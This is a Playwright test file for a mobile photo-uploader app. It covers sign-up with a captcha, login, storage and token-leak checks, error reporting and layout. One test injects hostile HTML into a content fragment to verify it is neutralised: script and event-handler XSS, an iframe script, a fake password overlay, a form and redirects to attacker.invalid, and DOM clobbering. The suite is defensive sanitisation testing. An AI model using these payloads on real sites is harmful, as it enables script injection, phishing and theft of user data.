import type { Page } from "@playwright/test";
import { DEMO } from "../../site/testing/testSite";
import { DESKTOP_VIEWPORT, expect, realErrors, test, type AppPage } from "./fixtures";

const SCREENSHOTS = "customer";

/** Every value the page holds in its local storage, keys included. */
const storedTexts = (page: Page) =>
  page.evaluate(() => Object.entries(localStorage).map(([key, value]) => `${key}=${value}`));

/** The stored user is written once its password is kept, so it marks the end of the save. */
const userSaved = (app: AppPage) =>
  expect
    .poll(async () => (await storedTexts(app.page)).some((entry) => entry.startsWith("mobileuploader.user=")))
    .toBe(true);

/** The auth tokens the site handed out to this page, as the app received them. */
function watchTokens(page: Page): string[] {
  // Returned at once while still empty and filled as replies come in, so the watch has to start
  // before the first sign-in and the list be read at the end.
  const tokens: string[] = [];
  page.on("response", (response) => {
    if (response.url().includes("GetAuthToken")) {
      // The body is read in the background. A reply without a token adds nothing, and one that is
      // not JSON is ignored instead of failing the test.
      void response
        .json()
        .then((reply: { d?: { AuthToken?: string } }) => reply.d?.AuthToken && tokens.push(reply.d.AuthToken))
        .catch(() => undefined);
    }
  });
  return tokens;
}

/**
 * A locator is looked up afresh at each use, so it still works after a reload.
 */
const welcome = (app: AppPage) => app.page.locator("#HomePage-welcome");
/**
 * Looks inside Home's own bar and matches the whole label, so buttons on other screens or with
 * longer labels are not picked up.
 */
const footerButton = (app: AppPage, label: string) =>
  app.page.locator("#HomePage .navbar").getByRole("button", { name: label, exact: true });

test.describe("a new customer", () => {
  test("creates an account with the captcha, lands on Home, logs out, and signs in again", async ({
    app,
    site,
  }) => {
    const email = "new.customer@example.com";
    const password = "Fresh-Pass 1";
    await app.waitForPage("LoginPage");
    await app.screenshot("login-phone", SCREENSHOTS);
    // The fields stop at their limits: a 101st character of the address, a 51st of the password, cannot be typed.
    await app.page.locator("#LoginPage-email").pressSequentially("a".repeat(101));
    // Typed key by key, because a field's length limit applies to typing, while fill sets the
    // value in one go.
    await app.page.locator("#LoginPage-password").pressSequentially("p".repeat(51));
    expect((await app.page.inputValue("#LoginPage-email")).length).toBe(100);
    expect((await app.page.inputValue("#LoginPage-password")).length).toBe(50);

    // The wait starts before the tap; a quick reply could otherwise arrive before anyone listens
    // for it.
    const captchaReply = app.page.waitForResponse((response) => response.url().includes("GetCaptcha"));
    await app.page.getByRole("button", { name: "Create new account" }).tap();
    await app.waitForPage("CreateAccountPage");
    // The secret from the reply identifies the captcha on show, and the site is asked for the
    // matching answer instead of the image being read.
    const secret = ((await (await captchaReply).json()) as { d: { Secret: string } }).d.Secret;
    const answer = await site.captchaAnswer(secret);
    const page = app.page.locator("#CreateAccountPage");
    await expect
      .poll(() => page.locator("#CreateAccountPage-captchaImage").getAttribute("src"))
      .toMatch(/^data:image\//);

    const create = page.locator("#createAccountButton");
    await page.getByLabel("First Name").fill("Nova");
    await page.getByLabel("Last Name").fill("Reyes");
    await page.getByLabel("Email").fill(email);
    await page.getByLabel("Password", { exact: true }).fill(password);
    // One extra character makes the two passwords differ.
    await page.getByLabel("Confirm Password").fill(`${password}x`);
    // Moves the focus off the confirmation field, after which its error is expected to show.
    await page.getByLabel("Last Name").focus();
    await expect
      .poll(() => page.locator("#CreateAccountPage-confirmPassword + .field-error").textContent())
      .toBeTruthy();
    await page.getByLabel("Confirm Password").fill(password);
    await page.getByLabel("I agree to terms and conditions").tap();
    // Everything but the captcha is filled in by now, so the button being disabled here and
    // enabled after the next field shows that the captcha is required too.
    expect(await create.isDisabled()).toBe(true);
    await page.getByLabel("Enter captcha text below").fill(answer);
    await app.screenshot("create-account-phone", SCREENSHOTS);
    expect(await create.isEnabled()).toBe(true);
    await create.tap();

    await app.waitForPage("HomePage");
    // Polled, since the page can be visible before the welcome text is filled in.
    await expect.poll(() => welcome(app).textContent()).toBe(`Welcome ${email}`);
    expect(await footerButton(app, "Log out").isVisible()).toBe(true);
    await app.screenshot("home-phone", SCREENSHOTS);

    await footerButton(app, "Log out").tap();
    await app.waitForPage("LoginPage");
    // A wrong password must give the alert and leave the customer on the login page, ready for
    // another attempt.
    await app.signIn(email, "not the password");
    expect(await app.alertText()).toBe("Sorry! Incorrect login. Please try again.");
    await app.dismissAlert();
    expect(await app.visiblePageId()).toBe("LoginPage");
    // Signing in with the details typed earlier shows that the account outlives the session that
    // created it.
    await app.signIn(email, password);
    await app.waitForPage("HomePage");
    await expect.poll(() => welcome(app).textContent()).toBe(`Welcome ${email}`);
    expect(realErrors(app)).toEqual([]);
  });
});

test.describe("an e-mail address that already has an account", () => {
  for (const [width, viewport] of [
    ["360", { width: 360, height: 740 }],
    ["desktop", DESKTOP_VIEWPORT],
  ] as const) {
    test.describe(`at ${width} width in pt-BR`, () => {
      test.use({ viewport });

      test("is told the account was not created, then the site's reason; the form stays as it was", async ({
        openApp,
        site,
      }) => {
        const app = await openApp({ profile: { locale: "pt-BR" } });
        await app.waitForPage("LoginPage");
        const captchaReply = app.page.waitForResponse((response) => response.url().includes("GetCaptcha"));
        await app.page.getByRole("button", { name: "Criar nova conta" }).tap();
        await app.waitForPage("CreateAccountPage");
        const secret = ((await (await captchaReply).json()) as { d: { Secret: string } }).d.Secret;
        const fields: Array<[string, string]> = [
          ["firstName", "Ana"],
          ["lastName", "Souza"],
          ["email", DEMO.email],
          ["password", "Outra-Senha 1"],
          ["confirmPassword", "Outra-Senha 1"],
          ["captchaText", await site.captchaAnswer(secret)],
        ];
        for (const [field, value] of fields) {
          await app.page.fill(`#CreateAccountPage-${field}`, value);
        }
        await app.page.locator("#CreateAccountPage-agreeToTerms").tap();
        await app.page.locator("#createAccountButton").tap();
        expect(await app.alertText()).toBe(
          "A conta não foi criada. Confira os dados abaixo e tente novamente. " +
            "Mensagem do site: An account with this e-mail address already exists.",
        );
        await app.screenshot(`create-account-refused-${width}`, SCREENSHOTS);
        await app.dismissAlert();
        expect(await app.visiblePageId()).toBe("CreateAccountPage");
        expect(await app.page.inputValue("#CreateAccountPage-email")).toBe(DEMO.email);
      });
    });
  }
});

test.describe("a signed-in customer", () => {
  test("is signed in again after a restart, with no password in local storage", async ({ app }) => {
    await app.signIn();
    await app.waitForPage("HomePage");
    // The record is written once the password is kept, so it marks the end of the save.
    await expect
      .poll(async () =>
        (await storedTexts(app.page)).some((entry) => entry.startsWith("mobileuploader.user=")),
      )
      .toBe(true);
    // Stands for a restart. Nothing signs in after it, so reaching Home means the app did so by
    // itself.
    await app.page.reload();
    await app.waitForPage("HomePage");
    await expect.poll(() => welcome(app).textContent()).toBe(`Welcome ${DEMO.email}`);
    const stored = await storedTexts(app.page);
    expect(stored.some((entry) => entry.startsWith("mobileuploader.user="))).toBe(true);
    // Each entry is "key=value", so the password is looked for in names as well as values.
    // Comparing with an empty list makes a failure show the entries concerned.
    expect(stored.filter((entry) => entry.includes(DEMO.password))).toEqual([]);
  });

  test("is asked on Home whether to leave the app when the browser goes back, and a second back closes the prompt", async ({
    app,
  }) => {
    await app.signIn();
    await app.waitForPage("HomePage");
    const prompt = app.page.locator("#confirmExit");
    // The first back opens the prompt and the second closes it; neither may leave Home or the
    // app's address.
    await app.page.goBack();
    await expect.poll(() => prompt.isVisible()).toBe(true);
    await app.page.goBack();
    await expect.poll(() => prompt.isVisible()).toBe(false);
    expect([await app.visiblePageId(), app.page.url()]).toEqual([
      "HomePage",
      expect.stringContaining("/app/"),
    ]);
  });

  test("visits the site, which the landing page signs them in on, while the app stays on Home", async ({
    app,
  }) => {
    await app.signIn();
    await app.waitForPage("HomePage");
    // Registered before the tap so that the new tab's event is not missed.
    const opening = app.context.waitForEvent("page");
    await footerButton(app, "Visit site").tap();
    const site = await opening;
    // The landing page passes through to an address ending in /Home, so the body is read only once
    // that has been reached.
    await site.waitForURL(/\/Home$/);
    expect(await site.locator("body").textContent()).toMatch(/Hello \S+/);
    expect(await app.visiblePageId()).toBe("HomePage");
    await site.close();
  });

  test("sees the site's content fragment, in which nothing can run, and its links open outside the app", async ({
    openApp,
    site,
  }) => {
    // Each piece tries a different way to run code, hide or cover the app, imitate its elements or
    // lead it elsewhere. Those that run code set window.__ran, which is checked once at the end.
    const hostile = [
      "<script>window.__ran = 'script'</script>",
      '<img src="/nowhere.png" onerror="window.__ran = \'handler\'">',
      '<a id="js" href="javascript:window.__ran=\'address\'">Run</a>',
      '<p data-bind="text: \'bound\'" id="bound">not bound</p>',
      "<style>#HomePage { display: none }</style>",
      '<a id="terms" href="/ContentPage/TermsOfUse">Our terms</a>',
      '<div id="confirmExit">a look-alike of the app\'s own pop-up</div>',
      '<p style="position: fixed; inset: 0">cover</p><input type="password" placeholder="Your password">',
      '<svg width="120" height="40"><a xlink:href="/Account/ForgotPassword"><rect width="120" height="40" /></a></svg>',
      '<img src="/app/img/logo.svg" width="120" height="40" usemap="#user-content-offer">',
      '<map name="offer"><area shape="default" href="/ContentPage/TermsOfUse"></map>',
      `<iframe srcdoc="<script>parent.__ran = 'frame'</script>"></iframe>`,
      '<form id="loginForm" action="https://attacker.invalid/collect"><button>Send</button></form>',
      '<meta http-equiv="refresh" content="0; url=https://attacker.invalid/">',
      '<base href="https://attacker.invalid/">',
      '<img name="getElementById" src="/app/img/logo.svg" alt=""><a name="LoginPage-email" id="HomePage_ServerNews">shadow</a>',
    ].join("");
    const app = await openApp({
      // Parsing the hostile markup, even inertly, meets the page's policy, which refuses its handler,
      // its style and its base address.
      expectedPolicyViolations:
        /: ((script-src-attr|style-src-elem|style-src-attr) refused inline|base-uri refused)/,
      // The route is set up before the page loads, so that the first request for the fragment is
      // already caught.
      beforeLoad: (page) =>
        page.route("**/Utils/ContentFragment.aspx*", async (route) => {
          // Fetched from here: a request forwarded from a route handler sometimes never completes.
          const original = await site.fetch(route.request().url());
          // Keeps the site's real status and content and appends the extra markup, so ordinary
          // content and hostile content go through the app together.
          await route.fulfill({
            status: original.status,
            contentType: original.headers.get("content-type") ?? "text/html",
            body: `${await original.text()}${hostile}`,
          });
        }),
    });
    await app.signIn();
    await app.waitForPage("HomePage");
    const area = app.page.locator("#HomePage_ServerNews");
    // This heading belongs to the site's own part of the fragment. Waiting for it proves that the
    // content is in place; otherwise the checks for absent elements would pass on an empty area.
    await expect.poll(() => area.locator("h3").textContent()).toBe("Print your memories");
    await app.screenshot("home-content-phone", SCREENSHOTS);

    // The script is expected as visible text, which means it was not taken in as an element.
    expect(await area.textContent()).toContain("<script>window.__ran = 'script'");
    expect(await area.locator("script, style, iframe, form, button, meta, base").count()).toBe(0);
    const html = await area.innerHTML();
    // Looks at the markup for attributes and addresses that could survive on elements that are
    // themselves allowed, which the element count above would not notice.
    expect(html).not.toMatch(/onerror|javascript:|data-bind|data-role|style=|<input/i);
    // Had the binding been applied, the paragraph would read "bound" instead.
    expect(await area.locator("p", { hasText: "not bound" }).count()).toBe(1);
    // The fragment's ids and names stand for none of the app's own elements and properties.
    expect(
      await app.page.evaluate(() => {
        // Found through an id that the fragment also uses, so the class name compared below shows
        // that the app's own area still answers to it.
        const news = document.getElementById("HomePage_ServerNews");
        // True when exactly one element has the id or name and it lies outside the fragment. If
        // the fragment's "confirmExit" had kept its id, two would match, "more" would hold one,
        // and the result would be false.
        const appsOwnOnly = (id: string) => {
          const [element, ...more] = document.querySelectorAll(`[id="${id}"], [name="${id}"]`);
          return more.length === 0 && element !== undefined && !news?.contains(element);
        };
        // An image named "getElementById" can take the place of the document's method in a
        // browser, so its type is checked to still be "function".
        return [
          typeof document.getElementById,
          news?.className,
          ...["confirmExit", "loginForm", "LoginPage-email"].map(appsOwnOnly),
        ];
      }),
    ).toEqual(["function", "server-content", true, true, true]);
    await area.getByText("Run").tap();
    // One check covers script, handler, link address and frame, since all four would have written
    // to the same property.
    expect(await app.page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined();
    // The fragment's style rule would have hidden this page.
    expect(await app.page.locator("#HomePage").isVisible()).toBe(true);

    const opening = app.context.waitForEvent("page");
    await area.getByRole("link", { name: "Our terms" }).tap();
    const terms = await opening;
    expect(terms.url()).toBe(new URL("ContentPage/TermsOfUse", site.url).href);
    // The link opened a second page, and the app's own page must not have moved.
    expect(app.page.url()).toMatch(/\/app\/index\.html/);
    expect(await app.visiblePageId()).toBe("HomePage");
    await terms.close();
    // An SVG link and an image map's area open outside the app too, instead of replacing it.
    for (const [target, address] of [
      [area.locator("svg a"), "Account/ForgotPassword"],
      [area.locator("img[usemap]"), "ContentPage/TermsOfUse"],
    ] as const) {
      // A new wait for each target, set up before its tap, so that a page opened by the previous
      // one cannot be taken for it.
      const outside = app.context.waitForEvent("page");
      await target.tap();
      const opened = await outside;
      expect(opened.url()).toBe(new URL(address, site.url).href);
      await opened.close();
      expect(app.page.url()).toMatch(/\/app\/index\.html/);
    }
    const refusedByPolicy =
      /^(Executing inline event handler|Applying inline style|Setting the document's base URI .*) violates/;
    // The browser logs the blocked inline code and base address, as well as the missing image, as
    // errors. Those are expected here, and anything else fails the test.
    expect(realErrors(app).filter((e) => !refusedByPolicy.test(e) && !/nowhere\.png/.test(e))).toEqual([]);
  });

  test("reports an error from the Error screen with the whole log and no token in it", async ({
    app,
    site,
  }) => {
    // Started before signing in, so that the first token is caught as well as the one from the
    // restart.
    const tokens = watchTokens(app.page);
    await app.signIn();
    await app.waitForPage("HomePage");
    // At the restart the customer is signed in again, and the album read fails.
    await userSaved(app);
    // Queued after the first Home and just before the reload, so that it is there for the album
    // read of the restart.
    await site.queueFault("GetOnlineAlbums", { kind: "http500" });
    await app.page.reload();
    await app.alertText();
    await app.dismissAlert();
    await app.waitForPage("ErrorPage");
    // Empties the list of requests so that the count below covers the report alone.
    await site.clearRequests();
    await app.page.fill("#ErrorPage-userDetails", "The albums did not load");
    await app.page.locator("#ErrorPage").getByRole("button", { name: "Click here to report" }).tap();
    await app.waitForPage("HomePage");

    // The count must settle at one, so that a single tap is seen to send a single report.
    await expect
      .poll(async () => (await site.requests()).filter((r) => r.path.endsWith("/ReportError")).length)
      .toBe(1);
    const report = (await site.requests()).find((r) => r.path.endsWith("/ReportError"));
    // Serialising turns each line break in the log into a backslash and an "n", which is why the
    // pattern below looks for those two characters.
    const text = JSON.stringify(report?.body);
    expect(text).toContain("The albums did not load");
    // From the first lines of the run to the failure itself.
    expect(text).toMatch(/Activity:\\n\S+\|LOG\|invoking \S+GetMobilePrintProducts/);
    expect(text).toContain("Successfully auto-logged in the user");
    expect(text).toContain("Error invoking Get customer online albums service");
    // One token from signing in and one from the restart. Without this check the loop below could
    // pass by having nothing to look for.
    expect(tokens.length).toBeGreaterThanOrEqual(2);
    for (const token of tokens) {
      expect(text).not.toContain(token);
    }
    expect(text).not.toContain(DEMO.password);
  });
});

test.describe("uploads left from an earlier run", () => {
  test("are offered on Home in a pop-up that only its buttons close; Cancel empties the queue for good", async ({
    openApp,
  }) => {
    // Three entries, chosen and not yet uploaded, which is the number the pop-up's heading must
    // give.
    const waiting = ["a", "b", "c"].map((id) => ({
      AlbumID: "camera",
      ID: id,
      DisplayName: `${id}.jpg`,
      Thumbnail: { Width: 1, Height: 1, Kind: "MINI_KIND", Url: "", UrlValid: false, QuotedUrl: "" },
      Original: null,
      MicroThumbnail: null,
      Selected: true,
      Uploaded: false,
    }));
    const app = await openApp({
      beforeLoad: (page) =>
        // Once, as an earlier run left it; the app's own saves follow.
        page.addInitScript((queue) => {
          // An init script runs again on the reload, while session storage survives it. Without
          // the mark the queue would be refilled after Cancel, and the final check would fail.
          if (!sessionStorage.getItem("seeded")) {
            sessionStorage.setItem("seeded", "1");
            localStorage.setItem("uploadQueue", queue);
          }
        }, JSON.stringify(waiting)),
    });
    await app.signIn();
    await app.waitForPage("HomePage");
    const dialog = app.page.locator("#waitingUploadsDialog");
    await expect.poll(() => dialog.isVisible()).toBe(true);
    expect(await dialog.locator("h3").textContent()).toBe(
      "There are 3 photos you have selected that have not uploaded yet",
    );
    await app.screenshot("home-waiting-uploads-phone", SCREENSHOTS);
    // A tap near the screen's corner and the Escape key are usual ways to dismiss a pop-up;
    // neither may close this one.
    await app.page.touchscreen.tap(5, 5);
    await app.page.keyboard.press("Escape");
    expect(await dialog.isVisible()).toBe(true);

    await dialog.getByRole("button", { name: "Cancel" }).tap();
    expect(await dialog.isVisible()).toBe(false);
    // The queue must be stored as an empty list, not merely hidden along with the pop-up.
    expect(await app.page.evaluate(() => localStorage.getItem("uploadQueue"))).toBe("[]");
    // The stored user has to be there before the reload, or the app could not return to Home by
    // itself.
    await userSaved(app);
    await app.page.reload();
    await app.waitForPage("HomePage");
    // The pop-up would open with Home, before the welcome names the customer.
    await expect(welcome(app)).toHaveText(`Welcome ${DEMO.email}`);
    expect(await dialog.isVisible()).toBe(false);
  });
});

test.describe("the screens at desktop width", () => {
  // Replaces just the size and the mobile mode; the tests still use taps, so touch has to stay
  // enabled.
  test.use({ viewport: DESKTOP_VIEWPORT, isMobile: false });

  test("keep the phone column and look right", async ({ app }) => {
    await app.waitForPage("LoginPage");
    await app.screenshot("login-desktop", SCREENSHOTS);
    await app.page.getByRole("button", { name: "Create new account" }).tap();
    await app.waitForPage("CreateAccountPage");
    await app.screenshot("create-account-desktop", SCREENSHOTS);
    await app.page.locator("#CreateAccountPage-login").tap();
    await app.signIn();
    await app.waitForPage("HomePage");
    // Waits for the site's content to arrive, so that the screenshot does not depend on timing.
    await expect.poll(() => app.page.locator("#HomePage_ServerNews h3").count()).toBe(1);
    await app.screenshot("home-desktop", SCREENSHOTS);
    // Asks for the exit prompt through the device's back button event, where the earlier test used
    // the browser's history.
    await app.fireDeviceEvent("backbutton");
    await expect.poll(() => app.page.locator("#confirmExit").isVisible()).toBe(true);
    await app.screenshot("home-exit-prompt-desktop", SCREENSHOTS);
    const box = await app.page.locator("#HomePage").boundingBox();
    // A page that is not visible has no box; the width is then undefined and the comparison fails
    // instead of passing unnoticed.
    expect(box?.width).toBeLessThanOrEqual(600);
  });
});
